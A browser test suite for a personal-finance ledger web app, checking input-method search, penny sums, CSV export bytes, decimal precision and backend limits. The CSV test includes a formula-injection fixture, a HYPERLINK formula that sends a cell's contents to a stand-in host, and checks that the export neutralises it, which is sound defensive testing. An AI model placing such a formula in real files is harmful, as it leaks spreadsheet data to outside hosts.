import { describe, it, expect, beforeAll, afterAll } from 'vitest';
import { mkdir } from 'node:fs/promises';
import path from 'node:path';
import { launchBrowser } from './support/browser.js';
import { useAppInBrowser } from './support/dev-server.js';
import { queryDatabase } from './support/database.js';
import { openSignedInPage } from './support/signed-in-page.js';
import { NOW, SCREENSHOTS, storeLedger, reloadData } from './support/screens.js';

// The web UI's edges in Chromium against the local backend: typing through an
// input method, sums in pennies, the CSV file's bytes, amounts with more
// decimals than pennies and the backend's limits.
const app = useAppInBrowser(launchBrowser, { beforeAll, afterAll });

const storedRows = (userId) =>
  queryDatabase(
    'select type, amount::text, category, note, date::text from public.transactions where user_id = $1 order by id',
    [userId],
  );

/** A signed-in account whose ledger holds these rows, loaded, on the given tab. */
async function ownerWith(label, rows, { tab = 'transactions' } = {}) {
  const { page, userId } = await openSignedInPage(app, { label });
  await page.clock.setFixedTime(NOW);
  storeLedger(userId, rows);
  await reloadData(page);
  if (tab !== 'dashboard') await page.click(`.nav-item[data-tab="${tab}"]`);
  return { page, userId };
}

/** Every write of transactions the page sends, as method and path. */
function recordWrites(page) {
  const writes = [];
  page.on('request', (request) => {
    if (request.url().includes('/rest/v1/transactions') && request.method() !== 'GET') writes.push(request.method());
  });
  return writes;
}

/**
 * Clicks and answers the first control the browser's own validation found
 * invalid, once its "invalid" event has fired (the submission is then over).
 */
async function clickIntoValidation(page, selector) {
  await page.evaluate(() => {
    window.firstInvalid = new Promise((resolve) => {
      document.addEventListener('invalid', (event) => resolve(event.target.id), { capture: true, once: true });
    });
  });
  await page.click(selector);
  return page.evaluate(() => window.firstInvalid);
}

const validationMessageOf = (page, selector) => page.$eval(selector, (field) => field.validationMessage);

const cardNotes = (page) =>
  page.$$eval('.transactions-list .transaction-note', (els) => els.map((el) => el.textContent));

describe('the history search under an input method', () => {
  it('composing "tesco" leaves "tesco" in the box and filters once the word is committed', async () => {
    const { page } = await ownerWith('ime', [
      ['expense', '2.15', 'Food', 'Tesco | VAT 0.36', '2025-03-10'],
      ['income', '40', 'Sales', 'Market sale', '2025-03-11'],
    ]);
    await page.focus('#transaction-search');
    const cdp = await page.context().newCDPSession(page);
    for (const text of ['t', 'te', 'tes', 'tesc', 'tesco']) {
      await cdp.send('Input.imeSetComposition', { text, selectionStart: text.length, selectionEnd: text.length });
      // Nothing is drawn while composing, so the list still holds both.
      expect(await cardNotes(page)).toEqual(['Market sale', 'Tesco | VAT 0.36']);
    }
    await cdp.send('Input.insertText', { text: 'tesco' });
    await page.waitForFunction(() => document.querySelectorAll('.transactions-list .transaction-card').length === 1);
    const box = await page.$eval('#transaction-search', (el) => [
      el.value,
      document.activeElement === el,
      el.selectionStart,
    ]);
    expect(box).toEqual(['tesco', true, 5]);
    expect(await cardNotes(page)).toEqual(['Tesco | VAT 0.36']);

    // Plain typing after it goes on drawing at each key.
    await page.keyboard.type(' |');
    expect(await page.$eval('#transaction-search', (el) => el.value)).toBe('tesco |');
    expect(await cardNotes(page)).toEqual(['Tesco | VAT 0.36']);
    expect(page.dialogs).toEqual([]);
    await page.close();
  });
});

describe('sums in pennies', () => {
  it('income 0.30 against expenses 0.10 and 0.20 reads as balanced, in the totals and the chart', async () => {
    const { page } = await ownerWith(
      'pennies',
      [
        ['income', '0.30', 'Sales', 'Change jar', '2025-03-10'],
        ['expense', '0.10', 'Food', 'Sweets', '2025-03-11'],
        ['expense', '0.20', 'Food', 'Gum', '2025-03-11'],
      ],
      { tab: 'dashboard' },
    );
    for (const period of ['30d', '7d', '12m', 'all']) {
      await page.click(`.period-btn[data-period="${period}"]`);
      const hero = await page.evaluate(() => ({
        balance: document.querySelector('.dashboard-balance').textContent,
        negative: document.querySelector('.dashboard-balance').classList.contains('negative'),
        message: document.querySelector('.dashboard-hero-card p').textContent,
        chips: [...document.querySelectorAll('.dashboard-meta-chip')].map((el) => el.textContent).at(-1),
        metrics: [...document.querySelectorAll('.overview-metric strong')].map((el) => el.textContent),
      }));
      expect([period, hero]).toEqual([
        period,
        {
          balance: '£0.00',
          negative: false,
          message: expect.stringMatching(/^Income and expenses are balanced for /),
          chips: 'cash positive',
          metrics: ['£0.30', '£0.30', '£0.20'],
        },
      ]);
    }
    await page.click('.period-btn[data-period="7d"]');
    const bars = await page.$$eval('.chart-bar-value', (els) => els.map((el) => el.textContent));
    expect(bars.slice(0, 2)).toEqual(['£0.30 / £0.00', '£0.00 / £0.30']);
    await mkdir(SCREENSHOTS, { recursive: true });
    await page.screenshot({ path: path.join(SCREENSHOTS, 'ledger-edges-balanced-dashboard.png') });
    await page.close();
  });
});

describe('the CSV file', () => {
  // Only the bytes of the write matter here; the dialog answers a path.
  function captureWrites() {
    window.writtenBytes = [];
    window.__HOST_BRIDGE__ = {
      async invoke(command, args) {
        if (command === 'dialog|pick_save_path') return '/tmp/ledger.csv';
        window.writtenBytes.push([...args]);
        return null;
      },
    };
  }

  it('quotes a lone carriage return and writes formula-like texts with an apostrophe, numbers as numbers', async () => {
    const { page, userId } = await ownerWith(
      'csv',
      [
        ['expense', '12.5', 'Food', 'first\rsecond', '2025-03-10'],
        ['expense', '3', 'Other', '=HYPERLINK("http://x.test/?q="&A1,"Tesco")', '2025-03-11'],
        ['income', '40', 'Sales', '-5 refund', '2025-03-12'],
        ['expense', '1.25', 'Food', '@SUM(1+1)', '2025-03-12'],
      ],
      { tab: 'settings' },
    );
    await page.evaluate(captureWrites);
    const ids = queryDatabase('select id::text from public.transactions where user_id = $1 order by date, id', [
      userId,
    ]).map((row) => row.id);
    await page.click('#export-csv-btn');
    await expect.poll(() => page.dialogs).toEqual(['CSV exported successfully']);
    const [bytes] = await page.evaluate(() => window.writtenBytes);
    expect(Buffer.from(bytes).toString('utf8')).toBe(
      '\ufeffid,type,amount,category,note,date\n' +
        `${ids[0]},expense,12.5,Food,"first\rsecond",2025-03-10\n` +
        `${ids[1]},expense,3,Other,"'=HYPERLINK(""http://x.test/?q=""&A1,""Tesco"")",2025-03-11\n` +
        `${ids[2]},income,40,Sales,'-5 refund,2025-03-12\n` +
        `${ids[3]},expense,1.25,Food,'@SUM(1+1),2025-03-12`,
    );
    await page.close();
  });
});

describe('amounts with more decimals than pennies', () => {
  it('a row stored with three decimals opens in the edit dialog and saves unchanged; a fourth decimal is stopped', async () => {
    const { page, userId } = await ownerWith('three-decimals', [
      ['expense', '12.345', 'Food', 'Corner shop', '2025-03-10'],
    ]);
    const writes = recordWrites(page);
    await page.click('.edit-btn');
    expect(await page.$eval('#edit-amount', (el) => [el.value, el.validity.valid])).toEqual(['12.345', true]);

    await page.fill('#edit-amount', '12.3456');
    expect(await clickIntoValidation(page, '#save-edit')).toBe('edit-amount');
    expect([writes, await validationMessageOf(page, '#edit-amount')]).toEqual([
      [],
      'Please enter a number with at most 3 decimal places.',
    ]);

    await page.fill('#edit-amount', '12.345');
    await page.fill('#edit-note', 'Corner shop | milk');
    await page.click('#save-edit');
    await page.waitForSelector('.edit-modal-card', { state: 'detached' });
    expect(page.dialogs).toEqual([]);
    expect(await storedRows(userId)).toEqual([
      { type: 'expense', amount: '12.345', category: 'Food', note: 'Corner shop | milk', date: '2025-03-10' },
    ]);
    await page.close();
  });

  it.each([
    ['penny row given a third decimal', '12.5', '12.501', 'Please enter a number with at most 2 decimal places.'],
    ['penny row given a negative amount', '12.5', '-1', 'Value must be greater than or equal to 0.'],
  ])('the edit dialog of a %s is stopped by the browser', async (_case, stored, typed, message) => {
    const { page } = await ownerWith('edit-limits', [['expense', stored, 'Food', 'Shop', '2025-03-10']]);
    const writes = recordWrites(page);
    await page.click('.edit-btn');
    await page.fill('#edit-amount', typed);
    expect(await clickIntoValidation(page, '#save-edit')).toBe('edit-amount');
    expect([writes, await validationMessageOf(page, '#edit-amount')]).toEqual([[], message]);
    await page.close();
  });

  it('the receipt review takes pennies only: 12.345 is stopped before anything is sent, 12.35 is saved', async () => {
    const { page, userId } = await ownerWith('review', []);
    const writes = recordWrites(page);
    await page.evaluate(async () => {
      const { AppState } = await window.importModule('/ui/frame/state.js');
      const { renderApp } = await window.importModule('/ui/frame/render.js');
      Object.assign(AppState.receiptReviewDraft, {
        amount: '2.15',
        category: 'Food',
        note: 'Tesco',
        date: '2025-03-10',
      });
      AppState.receiptReviewOpen = true;
      renderApp();
    });
    await page.fill('#receipt-amount', '12.345');
    expect(await clickIntoValidation(page, '#add-receipt-btn')).toBe('receipt-amount');
    expect([writes, await validationMessageOf(page, '#receipt-amount')]).toEqual([
      [],
      'Please enter a number with at most 2 decimal places.',
    ]);

    await page.fill('#receipt-amount', '12.35');
    await page.click('#add-receipt-btn');
    await page.waitForSelector('.receipt-review-modal', { state: 'detached' });
    expect(await storedRows(userId)).toEqual([
      { type: 'expense', amount: '12.35', category: 'Food', note: 'Tesco', date: '2025-03-10' },
    ]);
    await page.close();
  });
});

describe("the add form and the backend's limits", () => {
  const NOTE_AT_LIMIT = 'n'.repeat(5000);

  async function fillAddForm(page, { amount = '10', date = '2025-03-10', note = 'Limit' } = {}) {
    await page.fill('#amount', amount);
    await page.fill('#note', note);
    await page.fill('#date', date);
  }

  it.each([
    ['an amount of a trillion', { amount: '1000000000000' }, 'amount'],
    ['an amount of a trillion less a tenth of a penny', { amount: '999999999999.999' }, 'amount'],
    ['a date after 2999', { date: '3000-01-01' }, 'date'],
    ['a date before 1900', { date: '1899-12-31' }, 'date'],
  ])('%s is stopped by the browser before anything is sent', async (_case, values, field) => {
    const { page } = await ownerWith('limits', []);
    const writes = recordWrites(page);
    await fillAddForm(page, values);
    expect(await clickIntoValidation(page, '.add-transaction-btn')).toBe(field);
    expect(writes).toEqual([]);
    await page.close();
  });

  it('a note cannot be typed past 5,000 characters, and the largest values the backend takes are saved', async () => {
    const { page, userId } = await ownerWith('limits-max', []);
    await page.click('#note');
    await page.keyboard.insertText(`${NOTE_AT_LIMIT}more`);
    expect(await page.$eval('#note', (el) => el.value.length)).toBe(5000);

    await page.fill('#amount', '999999999999.99');
    await page.fill('#date', '2999-12-31');
    await page.click('.add-transaction-btn');
    await expect.poll(() => storedRows(userId).length).toBe(1);
    expect(await storedRows(userId)).toEqual([
      { type: 'income', amount: '999999999999.99', category: 'Other', note: NOTE_AT_LIMIT, date: '2999-12-31' },
    ]);
    expect(page.dialogs).toEqual([]);
    await page.close();
  });
});
